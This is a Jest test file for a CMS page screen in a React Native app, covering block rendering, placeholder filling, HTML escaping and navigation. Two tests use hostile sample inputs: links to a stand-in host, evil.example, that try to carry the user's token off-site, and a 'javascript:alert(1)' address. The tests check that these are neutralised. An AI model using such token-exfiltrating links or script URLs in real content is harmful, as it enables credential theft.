/*
 * Renders the CMS page screen against a filled store and checks what reaches the screen, the
 * navigation object and the mocked link opener. One fixture page holds a conditional card, a
 * section with a wide mix of content blocks, and three page links; most tests draw it as it is, or
 * swap the store's user or pages first and then draw. The store has to be changed before drawing,
 * because a plain assignment redraws nothing: a mounted page follows a change after a dispatch.
 * The last group calls the screen's navigation options directly and renders the header button they
 * return.
 */
import { NavigationContainer } from '@react-navigation/native';
import { act, fireEvent, render, screen, userEvent, within } from '@testing-library/react-native';
import RenderHtml from 'react-native-render-html';

import { withStoreFields } from '../../../test/fixtures/appStore';
import { iconFontsFixture } from '../../../test/fixtures/design';
import { fakeNavigation } from '../../../test/fixtures/program';
import { flat } from '../../../test/fixtures/styles';
import type { AppNavigation } from '../../core/navigation/appScreen';
import { settings } from '../../core/settings';
import { store } from '../../core/store';
import type { UserRecord } from '../../core/types';
import { openURL } from '../../platform/linking';
import { CmsPageScreen } from './CmsPageScreen';
import type { CmsBlock, CmsPage } from './types';

// The opener is replaced so that a tap records its address and nothing leaves the test.
jest.mock('../../platform/linking', () => ({ openURL: jest.fn(async () => undefined) }));

/**
 * The user records hold isStaff as a boolean, and the first test expects true to match this "YES".
 */
const staffOnly = { op: 'isEqual', key: 'isStaff', value: 'YES' };
/**
 * Exercises both placeholder forms, {{firstName}} and {firstName}, a role branch, an empty
 * paragraph to be dropped and a two-column table.
 */
const html =
  '<p>Hello {{firstName}}</p><p></p>' +
  '{{#ifEquals role "Staff"}}<p>Staff view</p>{{else}}<p>Guest view</p>{{/ifEquals}}' +
  '<table><tbody><tr><td>Doors</td><td>08:30</td></tr></tbody></table><p>Hi {firstName}</p>';

/**
 * The last entry, "carousel", is the type the renderer table lacks. In the vcard address the
 * doubled backslash leaves a literal backslash and "n" in the data, not a line break.
 */
const content: CmsBlock[] = [
  { type: 'text', title: 'About', text: 'Three days of talks.' },
  { type: 'html', html },
  { type: 'link', text: 'Quiz for {firstName}', url: 'https://quiz.test/{eventId}/{_id}' },
  { type: 'title', title: 'Big title' },
  { type: 'text-list', items: ['Tram 4', 'Bus 12'] },
  { type: 'dress-code', date: 'Friday', title: 'Gala', text: 'Black tie' },
  { type: 'faq', question: 'Cloakroom?', answer: 'Yes, free.' },
  {
    type: 'table',
    title: 'Hours',
    items: [
      { date: 'Monday', text: '9-17' },
      { name: 'Tue', value: 'closed' },
    ],
  },
  { type: 'image', image: { uri: 'https://img.test/hall.jpg', width: 400, height: 200 } },
  { type: 'images', images: ['https://img.test/a.jpg', { image: 'https://img.test/b.jpg' }] },
  {
    type: 'vcard',
    template: 'itinerary',
    name: 'Congress centre',
    address: '1 Quay\\nLyon',
    phone: '+331',
  },
  { type: 'carousel', items: [] },
];

/**
 * The three page links stand last and side by side, so the colour of the next tile can be checked
 * for two of them and its absence for the third.
 */
function infoPage(pageLinkTemplate = 'colored'): CmsPage {
  return {
    title: 'Info',
    type: 'blocks',
    pageLinkTemplate,
    styles: { blockTitle: { letterSpacing: 2 } },
    children: [
      {
        type: 'card',
        title: 'Staff desk',
        condition: staffOnly,
        children: [{ type: 'text', text: 'Incident form' }],
      },
      { type: 'text', text: 'Top-level text', condition: staffOnly },
      { type: 'section', title: 'Everything', titleStyle: { fontSize: 30 }, children: content },
      {
        type: 'page-link',
        pointTo: 'venue',
        title: 'Venue',
        description: 'Where',
        color: 'red',
        image: 'https://img.test/venue.jpg',
      },
      { type: 'page-link', pointTo: 'rules', title: 'Rules', color: 'green' },
      { type: 'page-link', pointTo: 'food', title: 'Food', color: 'blue' },
    ],
  };
}

/**
 * Markup in the first name shows whether a value filled into HTML is escaped; plain text blocks
 * must show the same characters untouched.
 */
const ann: UserRecord = { _id: 'u-ann', firstName: '<b>x</b>', role: 'Guest', isStaff: false };
const sam: UserRecord = { _id: 'u-sam', firstName: 'Sam', role: 'Staff', isStaff: true };

iconFontsFixture();
withStoreFields(() => ({
  design: {
    colors: { primary: '#111', secondary: '#222', cmsText: '#333', infoBlockTitle: '#444' },
  },
  app: {},
  eventName: 'demo',
  token: 't',
  userId: undefined,
  user: ann,
  hasDrawerMenu: true,
  pages: { info: infoPage() },
}));
// Calls recorded by an earlier test would otherwise break the exact call counts and lists below.
beforeEach(() => jest.mocked(openURL).mockClear());

/**
 * The spread comes after pageId, so a test can add screen props or point to another page. The
 * navigation object is returned for checking where a tap went.
 */
function drawPage(props: Record<string, unknown> = {}, navigation = fakeNavigation(['cms-venue'])) {
  render(<CmsPageScreen navigation={navigation} pageId="info" {...props} />);
  return navigation;
}

describe('a page of every block', () => {
  test('the staff card hides for ann and shows for sam; a top-level content block ignores its condition', () => {
    drawPage();
    expect(screen.queryByText('Staff desk')).toBeNull();
    expect(screen.queryByText('Incident form')).toBeNull();
    expect(screen.getByText('Top-level text')).toBeOnTheScreen();

    // Assigned without a dispatch, which is enough here because the next line mounts a new page,
    // and screen then refers to that latest render.
    store.user = sam;
    drawPage();
    expect(screen.getByText('Staff desk')).toBeOnTheScreen();
    expect(screen.getByText('Incident form')).toBeOnTheScreen();
  });

  test('every content type draws once inside a flat section; an unknown type draws nothing', () => {
    drawPage();
    const title = screen.getByText('Everything');
    // Three sources meet in one title: 30 from the block's titleStyle in place of the default 20,
    // the colour from infoBlockTitle ahead of primary, and the spacing from the page's blockTitle.
    expect(flat(title.props.style)).toMatchObject({
      fontSize: 30,
      color: '#444',
      letterSpacing: 2,
    });
    expect(screen.getByText('About')).toBeOnTheScreen();
    expect(screen.getByText('Three days of talks.')).toBeOnTheScreen();
    expect(screen.getByText('Big title')).toBeOnTheScreen();
    expect(screen.getByText('\u2022 Tram 4')).toBeOnTheScreen();
    expect(screen.getByText('Gala')).toBeOnTheScreen();
    expect(screen.getByText('Yes, free.')).toBeOnTheScreen();
    // The table block is given "Hours" and is expected to show its title in capitals.
    expect(screen.getByText('HOURS')).toBeOnTheScreen();
    expect(screen.getByText('closed')).toBeOnTheScreen();
    expect(screen.getByTestId('cms_full_width_image')).toBeOnTheScreen();
    // The "images" block mixes a bare URL with an { image } record, and both must give a
    // thumbnail.
    expect(screen.getAllByTestId(/^cms_image_\d$/)).toHaveLength(2);
    expect(screen.getByText('Adresse')).toBeOnTheScreen();
    expect(screen.getByText('Téléphone')).toBeOnTheScreen();
    // The vcard has an address and a phone but no website, so that label must stay away.
    expect(screen.queryByText('Site internet')).toBeNull();
  });

  test('the link shows its filled text and opens its filled address', () => {
    drawPage();
    fireEvent.press(screen.getByText('Quiz for <b>x</b>'));
    // {eventId} is filled from the store's eventName, "demo", and {_id} from the user's record,
    // "u-ann".
    expect(openURL).toHaveBeenCalledWith('https://quiz.test/demo/u-ann');
  });

  test.each([
    ['ann', ann, 'Guest view', 'Staff view', 'Hello <b>x</b>'],
    ['sam', sam, 'Staff view', 'Guest view', 'Hello Sam'],
  ])(
    'the HTML block for %s: filled, escaped, without empty paragraphs',
    (_who, user, shown, hidden, hello) => {
      store.user = user;
      drawPage();
      const block = screen.getByTestId('html_block');
      expect(within(block).getByText(shown)).toBeOnTheScreen();
      expect(within(block).queryByText(hidden)).toBeNull();
      // The user's first name is text, not markup.
      expect(within(block).getByText(hello)).toBeOnTheScreen();
      // This is the filled text handed to the renderer before it parses anything, so dropped
      // paragraphs and escaping can be checked on the string itself.
      const source = screen.UNSAFE_getByType(RenderHtml).props.source.html as string;
      expect(source).not.toContain('<p></p>');
      // The single-brace form has to escape as well: "<b>x</b>" must arrive as entities, while
      // "Sam" stays the same.
      expect(source).toContain(`Hi ${user === ann ? '&lt;b&gt;x&lt;/b&gt;' : 'Sam'}`);
    },
  );

  test('the two-column table lays its cells out as a 110-point label and the value', () => {
    drawPage();
    // Climbs from the text to the nearest ancestor with a flexBasis. The cell styles set one, so
    // the climb should end at the table cell; without a match it stops at the root and the
    // expectations fail.
    const cellOf = (text: string) => {
      let node = screen.getByText(text).parent;
      while (node && flat(node.props.style).flexBasis === undefined) node = node.parent;
      return flat(node?.props.style);
    };
    // "Doors" is first in its row and gets "col-1", whose width of 110 and flexGrow of 0 must beat
    // the growing default of a cell.
    expect(cellOf('Doors')).toMatchObject({ width: 110, flexGrow: 0, alignItems: 'flex-end' });
    // "08:30" gets "col-2": it still takes the remaining width, but its right padding drops from 8
    // to 0.
    expect(cellOf('08:30')).toMatchObject({ flexGrow: 1, flexBasis: 0, paddingRight: 0 });
  });

  test('a tap sends the token only to the platform, by CMS link or HTML link', () => {
    // Read from the settings so that the test follows whichever host the app treats as its
    // platform.
    const home = settings.platformHost;
    store.pages = {
      info: {
        title: 'Info',
        type: 'blocks',
        children: [
          { type: 'link', text: 'Steal', url: 'https://evil.example/steal?t={token}' },
          { type: 'link', text: 'Quiz', url: `${home}/quiz?t={token}` },
          { type: 'html', html: '<a href="https://evil.example/h?t={token}">html</a>' },
        ],
      },
    };
    drawPage();
    fireEvent.press(screen.getByText('Steal'));
    fireEvent.press(screen.getByText('Quiz'));
    const html = screen.UNSAFE_getByType(RenderHtml).props.source.html as string;
    // HTML is filled while drawing, so no tap is needed: the token must already be empty in the
    // source.
    expect(html).toBe('<a href="https://evil.example/h?t=">html</a>');
    // The whole call list is compared, in tap order: the foreign address gets an empty token, the
    // platform's own gets "t".
    expect(jest.mocked(openURL).mock.calls).toEqual([
      ['https://evil.example/steal?t='],
      [`${home}/quiz?t=t`],
    ]);
  });

  test('links in the HTML go through the safe opener', () => {
    drawPage();
    // The link handler is taken from the renderer's props and called directly, as the renderer
    // would on a tap.
    const press = screen.UNSAFE_getByType(RenderHtml).props.renderersProps.a.onPress;
    press({}, 'javascript:alert(1)');
    press({}, 'https://ok.test/');
    // Two presses but one call: the script address is dropped. Nothing is awaited here, so the
    // opener has to be reached synchronously.
    expect(openURL).toHaveBeenCalledTimes(1);
    expect(openURL).toHaveBeenCalledWith('https://ok.test/');
  });
});

describe('page-link tiles', () => {
  test('"colored" tiles show the next tile\'s colour in their corner; the last shows none', () => {
    drawPage();
    const corners = screen.getAllByTestId('page_link_colored').map((box) => flat(box.props.style));
    // Venue shows the green of Rules, Rules the blue of Food, and Food has no block after it,
    // which leaves its colour undefined.
    expect(corners.map((style) => style.backgroundColor)).toEqual(['green', 'blue', undefined]);
    const tiles = screen
      .getAllByTestId('page_link_colored_tile')
      .map((tile) => flat(tile.props.style));
    expect(tiles.map((style) => style.backgroundColor)).toEqual(['red', 'green', 'blue']);
    expect(tiles[0].borderBottomLeftRadius).toBe(40);
  });

  test.each([
    ['image', 'page_link_image'],
    ['listItem', 'page_link_list_item'],
    ['colored', 'page_link_colored_tile'],
  ])('a "%s" tile opens its page with a back button', (template, testID) => {
    store.pages = { info: infoPage(template) };
    const navigation = drawPage();
    expect(screen.getAllByTestId(testID)).toHaveLength(3);
    fireEvent.press(screen.getAllByTestId(testID)[0]);
    // The route is "cms-" plus the block's pointTo, so "venue" gives "cms-venue", the route
    // drawPage's default navigation is built with.
    expect(navigation.navigate).toHaveBeenCalledWith('cms-venue', { showBack: true });
  });

  test('another template draws no tiles', () => {
    store.pages = { info: infoPage('grid') };
    drawPage();
    expect(screen.queryByText('Venue')).toBeNull();
  });
});

describe('page types', () => {
  test.each([
    ['bubble', 'bubble_card'],
    ['cards', 'card'],
  ])(
    'a "%s" page draws containers, page links included, as accordions; content as it is',
    (type, testID) => {
      // Any type but "blocks" turns accordions on; "bubble" picks the bubble card and "cards"
      // falls to the plain one.
      store.pages = { info: { ...infoPage(), type } };
      drawPage();
      // Everything, Venue, Rules and Food; the staff card is still hidden.
      expect(screen.getAllByTestId(testID)).toHaveLength(4);
      // The bubble card is expected to show its title in capitals, the plain card as written.
      expect(screen.getByText(type === 'bubble' ? 'VENUE' : 'Venue')).toBeOnTheScreen();
      expect(screen.queryByTestId('page_link_colored')).toBeNull();
      expect(screen.getByText('Top-level text')).toBeOnTheScreen();
    },
  );
});

describe('the page screen', () => {
  // The two cases stop at different points: without an id the screen itself returns null, while an
  // unknown id still draws the frame and leaves its body empty.
  test.each([
    ['no page id', {}],
    ['a page the event lacks', { pageId: 'gone' }],
  ])('draws no body for %s', (_case, props) => {
    render(<CmsPageScreen navigation={fakeNavigation()} {...props} />);
    expect(screen.queryByTestId('info_screen')).toBeNull();
  });

  test('a header picture shows with title, subtitle chip and description; none without a picture', () => {
    drawPage({
      headerBackground: {
        uri: 'https://img.test/small.jpg',
        largeUri: 'https://img.test/large.jpg',
      },
      title: 'Venue',
      subtitle: 'Hall A',
      subtitleBackgroundColor: '#f00',
      description: 'Where we meet',
    });
    const header = screen.getByTestId('screen_header');
    // The header must prefer largeUri over uri when a picture has both.
    expect(screen.getByTestId('screen_header_picture').props.source).toEqual([
      { uri: 'https://img.test/large.jpg' },
    ]);
    expect(flat(within(header).getByTestId('screen_header_chip').props.style)).toMatchObject({
      backgroundColor: '#f00',
      borderRadius: 8,
    });
    expect(within(header).getByText('Where we meet')).toBeOnTheScreen();

    // An explicit false hides the header even though a picture is given; the draw after it has a
    // title but no picture, and that must not open a header either.
    drawPage({ headerBackground: 'https://img.test/v.jpg', showHeaderBackground: false });
    expect(screen.queryByTestId('screen_header')).toBeNull();
    drawPage({ title: 'No picture' });
    expect(screen.queryByTestId('screen_header')).toBeNull();
  });

  test('a download that changes the page redraws it', () => {
    drawPage();
    expect(screen.getByText('Big title')).toBeOnTheScreen();
    // The dispatch is what makes the connected body read the new pages. The new page has no type,
    // so it counts as an accordion page, yet its title is content and draws as usual.
    act(() => {
      store.pages = { info: { children: [{ type: 'title', title: 'New title' }] } };
      store.dispatch();
    });
    expect(screen.getByText('New title')).toBeOnTheScreen();
  });
});

describe('header options', () => {
  // Returns null when the options set no headerLeft, which is how a test sees that the navigator's
  // default button stays.
  const options = (params: object | undefined, navigation: AppNavigation = fakeNavigation()) => {
    const own = CmsPageScreen.navigationOptions({
      navigation,
      route: { key: 'k', name: 'cms-x', params },
    });
    return own.headerLeft
      ? render(<NavigationContainer>{own.headerLeft({} as never)}</NavigationContainer>)
      : null;
  };

  test('showBack with goBackTo: the back button goes to that route', async () => {
    const navigation = fakeNavigation(['program']);
    options({ showBack: true, goBackTo: 'program' }, navigation);
    // The framework's pressable answers to a full press only.
    await userEvent.press(screen.getByLabelText('Go back'));
    expect(navigation.navigate).toHaveBeenCalledWith('program', undefined);
  });

  test('from the drawer: the menu button while there is a drawer menu, else the default', () => {
    const navigation = fakeNavigation();
    options(undefined, navigation);
    fireEvent.press(screen.getByTestId('menu_icon'));
    expect(navigation.openDrawer).toHaveBeenCalled();
    // With no drawer menu there is nothing to open, so the options must leave the left side unset.
    store.hasDrawerMenu = false;
    expect(options(undefined)).toBeNull();
  });
});
